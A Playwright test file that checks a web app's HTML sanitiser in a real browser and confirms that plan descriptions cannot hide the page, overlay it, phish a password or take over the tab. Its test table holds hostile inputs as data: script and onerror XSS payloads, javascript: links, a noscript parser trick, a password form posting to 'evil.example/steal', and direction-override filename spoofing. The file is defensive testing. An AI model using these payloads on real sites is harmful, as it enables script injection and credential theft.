import { control, en, expect, hookValue, signIn, test } from './fixtures';

// Server markup through the app's one sanitiser, in a real browser: under happy-dom the
// sanitiser behaves differently, so this table is checked here.
const NO_TARGET = '<a data-no-target="">';
const OUTSIDE = (href: string, text: string) =>
  `<a href="${href}" target="_blank" rel="noopener noreferrer">${text}</a>`;

const HOSTILE: readonly (readonly [string, string, string])[] = [
  ['a page-wide style', '<style>body{display:none}</style><p>Plan</p>', '<p>Plan</p>'],
  [
    'a fixed overlay with classes',
    '<div style="position:fixed;inset:0;z-index:9999" class="MuiBackdrop-root" id="x">Cover</div>',
    '<div>Cover</div>',
  ],
  [
    'a password form',
    '<form action="https://evil.example/steal"><p>Re-enter your password</p><input type="password" name="p"><button>Sign in</button></form>After',
    'After',
  ],
  [
    'inputs and controls outside a form',
    '<input type="password"><select><option>A</option></select><textarea>T</textarea>Rest',
    'Rest',
  ],
  [
    'an outside link',
    '<a href="https://evil.example/x" target="_self">Site</a>',
    OUTSIDE('https://evil.example/x', 'Site'),
  ],
  [
    'an in-app path',
    '<a href="/profile/wizard" target="_top">Wizard</a>',
    '<a href="/profile/wizard">Wizard</a>',
  ],
  ['a script link', '<a href="javascript:alert(1)">Run</a>', `${NO_TARGET}Run</a>`],
  [
    'a link with credentials',
    '<a href="https://demo.localhost:8787@evil.example/">Home</a>',
    `${NO_TARGET}Home</a>`,
  ],
  ['a host-relative link', '<a href="//evil.example/">Here</a>', `${NO_TARGET}Here</a>`],
  ['a data link', '<a href="data:text/html,<b>x</b>">Data</a>', `${NO_TARGET}Data</a>`],
  [
    'a picture with a handler',
    '<img src="https://evil.example/p.png" onerror="alert(1)">Pic',
    'Pic',
  ],
  ['a frame', '<iframe src="https://evil.example/"></iframe>Frame', 'Frame'],
  ['media and objects', '<video src="v.mp4"></video><object data="x.swf"></object>Media', 'Media'],
  ['a script', '<script>alert(1)</script>Text', 'Text'],
  [
    'document-level tags',
    '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/x.css">Head',
    'Head',
  ],
  [
    'markup inside svg',
    '<svg><a href="https://evil.example/">x</a><style>*{}</style></svg>Svg',
    'Svg',
  ],
  [
    'text markup with handlers and styles',
    '<p onclick="alert(1)" style="color:red" title="t" dir="rtl">Text <b>bold</b> <em>em</em> <i>i</i> <strong>s</strong> <u>u</u><br>line <span class="c">span</span></p>',
    '<p>Text <b>bold</b> <em>em</em> <i>i</i> <strong>s</strong> <u>u</u><br>line <span>span</span></p>',
  ],
  [
    'lists',
    '<ul><li>One</li></ul><ol><li>Two</li></ol>',
    '<ul><li>One</li></ul><ol><li>Two</li></ol>',
  ],
  [
    'headings and tables keep their text',
    '<h1>Big</h1><table><tr><td>Cell</td></tr></table>',
    'BigCell',
  ],
  [
    // Reversed by the override, "gpj.exe" would read "exe.jpg".
    'a link whose words hold direction controls',
    '<a href="https://evil.example/gpj.exe">\u202Egpj.exe\u202C \u2067x\u2069\u200F</a>',
    OUTSIDE('https://evil.example/gpj.exe', 'gpj.exe x'),
  ],
  [
    'an override left open before a link',
    '<p>Get \u202Eour <a href="https://evil.example/">offer</a> now</p>',
    `<p>Get \u202Eour \u202C${OUTSIDE('https://evil.example/', 'offer')} now</p>`,
  ],
  [
    'mail and phone links',
    '<a href="mailto:help@example.org">Mail</a>',
    OUTSIDE('mailto:help@example.org', 'Mail'),
  ],
];

test.describe('server markup', () => {
  test('the one sanitiser leaves text markup only, and links by the one rule', async ({ page }) => {
    await signIn(page, 'token-company-demo');
    for (const [what, html, expected] of HOSTILE) {
      expect(await hookValue<string>(page, 'sanitizeHtml', html), what).toBe(expected);
    }
    // A parser trick that would turn an attribute's text into a picture once reparsed.
    const tricked = await hookValue<string>(
      page,
      'sanitizeHtml',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    );
    expect(tricked).not.toMatch(/<img|onerror=/i);
  });

  test('a plan description cannot restyle, cover, ask for a password or take the tab away', async ({
    page,
    context,
    api,
  }) => {
    void api; // resets the fake before it is patched
    await control(page, 'subscriptions', {
      description: {
        id: 2,
        html:
          '<style>body{visibility:hidden}</style>' +
          '<div style="position:fixed;inset:0;z-index:99999;background:#000">Cover</div>' +
          '<form action="https://evil.example/steal"><p>Re-enter your password</p><input type="password"><button>Confirm</button></form>' +
          '<p>See <a href="https://evil.example/offer">the offer</a> or <a href="/subscriptions/">your plan</a>.</p>',
      },
    });
    await signIn(page, 'token-company-demo');
    await page.goto('/subscriptions/subscription-plans');
    const growth = page.getByRole('heading', { name: 'Growth' }).locator('..');
    await expect(growth).toContainText('Cover');
    await expect(growth.locator('style, form, input, [style], [class*="Backdrop"]')).toHaveCount(0);
    await expect(page.getByText('Re-enter your password')).toHaveCount(0);
    expect(await page.evaluate(() => getComputedStyle(document.body).visibility)).toBe('visible');
    // Nothing lies over the page: the plan's own button is what a tap there reaches.
    const subscribe = page.getByRole('button', {
      name: `${en('ui_subscribe.subscribe')} Community`,
    });
    await subscribe.scrollIntoViewIfNeeded();
    const box = (await subscribe.boundingBox())!;
    expect(
      await page.evaluate(
        ([x, y]) => document.elementFromPoint(x!, y!)?.closest('button')?.textContent ?? null,
        [box.x + box.width / 2, box.y + box.height / 2],
      ),
    ).toBe(en('ui_subscribe.subscribe'));

    // An outside link opens a tab of its own; the app's tab stays where it was.
    await context.route('https://evil.example/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<p>elsewhere</p>' }),
    );
    const outside = growth.getByRole('link', { name: 'the offer' });
    await expect(outside).toHaveAttribute('rel', 'noopener noreferrer');
    const [popup] = await Promise.all([context.waitForEvent('page'), outside.click()]);
    await expect(popup).toHaveURL('https://evil.example/offer');
    expect(await popup.evaluate(() => window.opener === null)).toBe(true);
    await popup.close();
    await expect(page).toHaveURL(/\/subscriptions\/subscription-plans$/);

    // An in-app path opens inside the app.
    await growth.getByRole('link', { name: 'your plan' }).click();
    await expect(page).toHaveURL(/\/subscriptions\/$/);
  });
});
